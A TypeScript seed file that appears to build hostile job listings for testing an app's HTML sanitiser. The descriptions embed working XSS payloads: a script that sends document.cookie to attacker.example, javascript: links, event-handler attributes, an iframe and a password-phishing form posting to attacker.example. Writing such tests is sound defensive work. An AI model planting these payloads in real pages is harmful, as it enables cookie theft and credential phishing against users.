// A few catalogue jobs whose descriptions carry hostile markup (script tags, event handler
// attributes, javascript: links). The server sends descriptions as stored, so these show that
// the app's sanitiser removes what must not run. Ids are fixed, so inserting is idempotent.
import type { Database } from 'better-sqlite3';
import { insertJobs, type NewJob } from '../catalogue';

/**
 * Builds the rows without touching the database. Post dates count back from the given time by 20,
 * 35 and 50 minutes, so with now = 3,600,000 the first job gets 2,400,000. Each description mixes
 * ordinary markup with hostile parts, which shows what should survive as well as what should go.
 */
export function hostileJobs(now: number): NewJob[] {
  // Spread first into each job, so a field set there would win over the shared one. The spread is
  // shallow: all three jobs hold the same contacts array, and changing it through one changes the
  // others. The second website value puts a javascript: link outside the description too.
  const base = {
    providerId: 1,
    countryId: 1,
    location: 'Dubai',
    isEasyApply: false,
    contacts: [
      { name: 'Emails', value: ['careers@quartz-labs.example'] },
      {
        name: 'Websites',
        value: ['https://quartz-labs.example/careers', 'javascript:alert(document.cookie)'],
      },
    ],
  };
  // The cases differ on purpose: a script element and a javascript: link; event handler attributes
  // and an iframe; then an svg onload, a form posting elsewhere and a mixed-case scheme that a
  // case-sensitive match would miss.
  return [
    {
      ...base,
      jobId: 'wo-hostile-1',
      title: 'Frontend Engineer',
      company: 'Quartz Labs',
      jobUrl: 'https://www.workbridge.example/jobs/wo-hostile-1',
      postDate: now - 20 * 60_000,
      descriptionHtml: [
        '<h3>About the role</h3>',
        '<p>Build our customer dashboard with <strong>TypeScript</strong> and <em>Preact</em>.</p>',
        '<script>fetch("https://attacker.example/steal?c=" + document.cookie)</script>',
        '<p>Read our <a href="javascript:alert(\'xss\')">engineering handbook</a> before applying.</p>',
        '<ul><li>3+ years of experience as a Frontend Engineer</li><li>Hands-on experience with CSS</li></ul>',
      ].join('\n'),
    },
    {
      ...base,
      jobId: 'wo-hostile-2',
      title: 'Data Engineer',
      company: 'Quartz Labs',
      jobUrl: 'https://www.workbridge.example/jobs/wo-hostile-2',
      postDate: now - 35 * 60_000,
      descriptionHtml: [
        '<h3>About the role</h3>',
        '<p>Own our <strong>data</strong> pipelines: SQL, Python and Airflow.</p>',
        '<img src="x" onerror="alert(\'xss\')" alt="team photo">',
        '<p onclick="alert(\'xss\')">Tap here to <a href="https://quartz-labs.example/apply" onmouseover="alert(1)">apply on our site</a>.</p>',
        '<iframe src="https://attacker.example/frame"></iframe>',
      ].join('\n'),
    },
    {
      ...base,
      jobId: 'wo-hostile-3',
      title: 'Backend Engineer',
      company: 'Quartz Labs',
      jobUrl: 'https://www.workbridge.example/jobs/wo-hostile-3',
      postDate: now - 50 * 60_000,
      descriptionHtml: [
        '<h3>About the role</h3>',
        '<p>Design APIs in <strong>Node.js</strong> and PostgreSQL.</p>',
        '<svg onload="alert(\'xss\')"><circle r="4"></circle></svg>',
        '<form action="https://attacker.example/login"><input name="password" placeholder="Confirm your password"></form>',
        '<p><a href="JaVaScRiPt:alert(1)">Benefits</a> and <a href="https://quartz-labs.example/benefits">benefits (safe link)</a>.</p>',
      ].join('\n'),
    },
  ];
}

/**
 * One clock reading serves both the post dates and the insert. The default is evaluated on each
 * call, so pass a fixed time for repeatable dates.
 */
export function insertHostileJobs(db: Database, now = Date.now()): void {
  insertJobs(db, hostileJobs(now), now);
}
